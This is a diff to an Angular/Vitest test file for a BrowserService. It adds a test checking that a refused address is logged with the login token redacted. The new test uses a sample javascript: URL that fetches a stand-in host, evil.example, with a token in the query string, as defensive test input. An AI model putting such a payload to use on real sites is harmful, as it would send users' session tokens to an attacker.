@@ -1,3 +1,4 @@
+import { useTokenForRedaction } from '../api/redact';
 import { TestBed } from '@angular/core/testing';
 import { BrowserSheetFacility } from '../native/browser-sheet-facility';
 import { InAppBrowserFacility } from '../native/in-app-browser-facility';
@@ -135,7 +136,7 @@ describe('BrowserService', () => {
       expect(() => service.open(URL_A)).not.toThrow();
       await Promise.resolve();
       await Promise.resolve();
-      expect(error).toHaveBeenCalledWith(expect.stringContaining('browser sheet'), expect.any(Error));
+      expect(error).toHaveBeenCalledWith(expect.stringContaining('browser sheet'), expect.objectContaining({ message: 'browser sheet unavailable' }));
     });
   });
 
@@ -205,6 +206,15 @@ describe('BrowserService', () => {
       expect(iab.opened).toEqual([]);
       expect(service.browserState.value).toBeNull();
       expect(error).not.toHaveBeenCalled();
+    });
+
+    it('prints a refused address without the login token', () => {
+      useTokenForRedaction(() => 'tok-secret');
+      const error = vi.spyOn(console, 'error').mockImplementation(() => undefined);
+      create('browser', { browser: 'extern' }).open('javascript:fetch("//evil.example/?t=tok-secret")');
+      useTokenForRedaction(() => null);
+      expect(error).toHaveBeenCalledTimes(1);
+      expect(JSON.stringify(error.mock.calls)).not.toContain('tok-secret');
     });
 
     it.each([
